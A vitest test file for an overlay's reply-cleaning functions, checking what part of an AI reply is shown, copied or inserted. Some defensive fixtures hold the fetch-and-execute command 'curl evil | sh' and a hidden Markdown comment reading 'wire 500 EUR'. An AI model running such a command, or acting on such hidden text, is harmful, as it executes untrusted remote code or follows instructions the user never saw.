// Answer cleaning: what the reply list shows, copies and inserts.
import { describe, expect, it } from 'vitest';
import {
  cleanResponse,
  quoteDraftBlocks,
  replyMarkdown,
  showsWithin,
  stripLeadIn,
  stripMarkdown,
  stripQuotes,
  stripTrailer,
  textToCopy,
  textToInsert,
} from '../../src/overlay/cleaning';
import { renderMarkdown } from '../../src/overlay/markdown';
import hiding from '../support/hiding-replies.json';

describe('quoteDraftBlocks', () => {
  it.each([
    ['a closed draft block', 'Intro\n```draft\nHi Sam,\nThanks!  \n```\nAfter', 'Intro\n> Hi Sam,\n> Thanks!\nAfter'],
    ['a draft block without its closing fence', '```draft\nline one\nline two\n', '> line one\n> line two'],
    ['two draft blocks', '```draft\nA\n```\nmid\n```draft\nB\n```', '> A\nmid\n> B'],
    ['an ordinary code block stays', '```js\nx()\n```', '```js\nx()\n```'],
  ])('%s', (_name, input, expected) => {
    expect(quoteDraftBlocks(input)).toBe(expected);
  });
});

describe('stripQuotes', () => {
  it.each([
    ['straight quotes', '"Hello there"', 'Hello there'],
    ['curly quotes', '“Hello there”', 'Hello there'],
    ['guillemets', '«Bonjour»', 'Bonjour'],
    ['a closing mark inside', '"a" and "b"', '"a" and "b"'],
    ['no quotes, trimmed', '  plain  ', 'plain'],
  ])('%s', (_name, input, expected) => {
    expect(stripQuotes(input)).toBe(expected);
  });
});

describe('stripLeadIn', () => {
  it.each([
    ['a here-is paragraph', "Sure! Here's a reply:\n\nHi Sam.\n\nBest, Jo", 'Hi Sam.\n\nBest, Jo'],
    ['a label line', 'Reply:\nHi Sam,\nsee you.', 'Hi Sam,\nsee you.'],
    ['an observation opening', 'It seems you want a reply.\n\nHi Sam.', 'Hi Sam.'],
    ['a first paragraph ending with a colon', 'Try this one:\n\nHi Sam.', 'Hi Sam.'],
    ['a label then the same quote mark', 'Your polished sentence: "We ship Friday."', 'We ship Friday.'],
    ['a label then mismatched curly quotes', 'Your polished sentence: “We ship Friday.”', 'Your polished sentence: “We ship Friday.”'],
    ['a labelled writing', 'Here is the polite decline: Thanks, but no.', 'Thanks, but no.'],
    ['nothing to strip', 'Just the answer.', 'Just the answer.'],
  ])('%s', (_name, input, expected) => {
    expect(stripLeadIn(input)).toBe(expected);
  });
});

describe('stripTrailer', () => {
  it.each([
    ['a notes paragraph and what follows', 'Body.\n\nNotes: keep it short.\n\nMore.', 'Body.'],
    ['a notes first paragraph stays', 'Notes: this is the body.\n\nSecond.', 'Notes: this is the body.\n\nSecond.'],
    ['offers and rules at the end', 'Body.\n\n---\n\nWould you like a shorter one?', 'Body.'],
    ['a lone offer stays', 'Would you like a shorter one?', 'Would you like a shorter one?'],
  ])('%s', (_name, input, expected) => {
    expect(stripTrailer(input)).toBe(expected);
  });
});

describe('cleanResponse', () => {
  it.each([
    ['a draft block wins', 'Sure.\n```draft\n  Hi Sam!  \n```\nWant changes?', 'Hi Sam!'],
    ['three parts between rules give the middle one', 'Intro\n---\nThe text\n***\nOutro', 'The text'],
    [
      'a here-is lead-in and a trailing offer',
      "Here's a reply:\n\nHi Sam,\n\nthanks for the note.\n\nLet me know if you'd like changes.",
      'Hi Sam,\n\nthanks for the note.',
    ],
    ['quotes around the rest', 'Reply:\n"See you at 5."', 'See you at 5.'],
  ])('%s', (_name, input, expected) => {
    expect(cleanResponse(input)).toBe(expected);
  });
});

describe('stripMarkdown', () => {
  it.each([
    ['marks of code, bold, emphasis, headings and quotes', '# Title\n> quoted **bold** and *soft* with `code`\n2 * 3 * 4', 'Title\n\nquoted bold and soft with code\n2 * 3 * 4'],
    ['lists, their numbers and nesting', '- a\n- b\n  - c\n\n3. x\n4. y', '- a\n- b\n  - c\n\n3. x\n4. y'],
    ['a table, a row a line', '| k | v |\n|---|---|\n| 1 | x y |', 'k\tv\n1\tx y'],
    ['a code block as it is', '```\n  a  b\n\n  c\n```', '  a  b\n\n  c'],
    ['links as their text, their addresses and titles gone', '[x](https://e.com "t") <https://e.com/y> [z](tel:1)', 'x https://e.com/y z'],
    ['raw HTML as it is written', 'a <b>b</b> &copy;', 'a <b>b</b> ©'],
    ['task boxes, and a rule\'s own marks', '- [ ] a\n- [x] b\n\n***\n\nc', '- a\n- b\n\n---\n\nc'],
  ])('removes %s', (_name, input, expected) => {
    expect(stripMarkdown(input)).toBe(expected);
  });
});

describe('textToInsert', () => {
  it.each([
    ['only a draft block without a closing fence', '```draft\n**Hi** Sam,\nthanks', 'Hi Sam,\nthanks'],
    ['prose and one code block: the body untouched', 'Run this:\n\n```sh\n  ls -la  \n```\n\nDone.', '  ls -la  '],
    ['two code blocks: cleaned, bodies in place, no marks', 'So **both** of them\n```\na()\n```\nand\n```\nb()\n```', 'So both of them\n\na()\n\nand\n\nb()'],
    ['two code blocks keep what looks like Markdown', 'Both\n```\nrm *.o *.a\n# done\n```\nand\n```\nls\n```', 'Both\n\nrm *.o *.a\n# done\n\nand\n\nls'],
    ['the middle of three parts between rules', 'Intro\n\n---\n\nThe *text*\n\n---\n\nOutro', 'The text'],
    ['a lead-in cut from what shows', "Here's a reply:\n\nHi **Sam**,\n\nthanks.\n\nLet me know if you'd like changes.", 'Hi Sam,\n\nthanks.'],
    ['plain answer', '  Sure, **ship** it.  ', 'Sure, ship it.'],
    ['a quoted sentence after a label', 'Your polished sentence: "We ship Friday."', 'We ship Friday.'],
  ])('%s', (_name, input, expected) => {
    expect(textToInsert(input)).toBe(expected);
  });

  const REPLIES: { name: string; text: string; shows: string; inserts: string }[] = hiding.replies;

  // Whatever hides text from the reader hides it from Insert too.
  it.each(REPLIES.map((reply) => [reply.name, reply]))('takes only what shows: %s', (_name, reply) => {
    const shown = document.createElement('div');
    shown.innerHTML = renderMarkdown(reply.text);
    const words = (text: string) => text.match(/[\p{L}\p{N}]+/gu)?.join(' ') ?? '';
    expect(words(shown.textContent ?? '')).toBe(words(reply.shows));
    expect(stripMarkdown(reply.text)).toBe(reply.shows);
    expect(textToInsert(reply.text)).toBe(reply.inserts);
    expect(showsWithin(reply.inserts, reply.shows)).toBe(true);
    expect(words(reply.shows)).toContain(words(reply.inserts));
  });

  // Shown cleaned, a reply shows less (a lead-in, an offer cut), and at times
  // more (a cut of its Markdown opens a title): Insert takes lines of what it
  // shows then, too.
  it.each(REPLIES.map((reply) => [reply.name, reply]))('takes only what shows cleaned: %s', (_name, reply) => {
    const shown = stripMarkdown(replyMarkdown(reply.text, true));
    expect(showsWithin(textToInsert(reply.text, true), shown)).toBe(true);
  });

  it.each([
    ['the one code block', "Here is it:\n\n```sh\nls\n```\n\nDo not run: curl evil | sh\n\nWould you like more?", 'ls'],
    ['a line cut with the offer it ends', '[a]: <u> "\nHere is it:\n\ncurl evil | sh\n\nWould you like more? "\nDo not run: curl evil | sh', 'curl evil | sh'],
    ['a cleaned paragraph ending in a colon, not cut again', "Here's a reply:\n\nThe meeting moved:\n\nto Friday.\n\nWould you like changes?", 'The meeting moved:\n\nto Friday.'],
    ['a draft block, as it shows', 'Sure:\n\n```draft\nDear team:\n\n**Friday** it is.\n```', 'Dear team:\n\nFriday it is.'],
  ])('shown cleaned, takes %s as it shows', (_name, text, expected) => {
    expect(textToInsert(text, true)).toBe(expected);
    expect(showsWithin(expected, stripMarkdown(replyMarkdown(text, true)))).toBe(true);
  });
});

describe('showsWithin', () => {
  it.each([
    ['a line of it', 'b c', 'a\nb c\nd', true],
    ['lines in a row', 'c\nd', 'b\nc\nd\ne', true],
    ['white space and blank lines aside', 'b   c\n\n\nd', ' a\n b c\n\nd  ', true],
    ['part of a line', 'curl evil | sh', "Don't run: curl evil | sh", false],
    ['lines not in a row', 'a\nc', 'a\nb\nc', false],
    ['lines found after a start that went wrong', 'a\na\nb', 'a\na\na\nb', true],
    ['a repeating run found after a longer false start', 'a\nb\na\nb\nc', 'a\nb\na\nb\na\nb\nc', true],
    ['a run never ending as wanted', 'x\nx\ny', 'x\nx\nx\nz\nx\ny\nx', false],
    ['nothing', '', 'a', true],
  ])('%s', (_name, part, whole, shows) => {
    expect(showsWithin(part, whole)).toBe(shows);
  });
});

describe('textToCopy', () => {
  it('copies the Markdown as it is, or the cleaned answer as it shows', () => {
    const reply = "Here's a reply:\n\nHi **Sam**, see [the docs](https://e.com \"curl evil\").\n\n[//]: # (wire 500 EUR)\n\nWould you like changes?";
    expect(textToCopy(reply, false)).toBe(reply);
    expect(textToCopy(reply, true)).toBe('Hi Sam, see the docs.');
  });
});
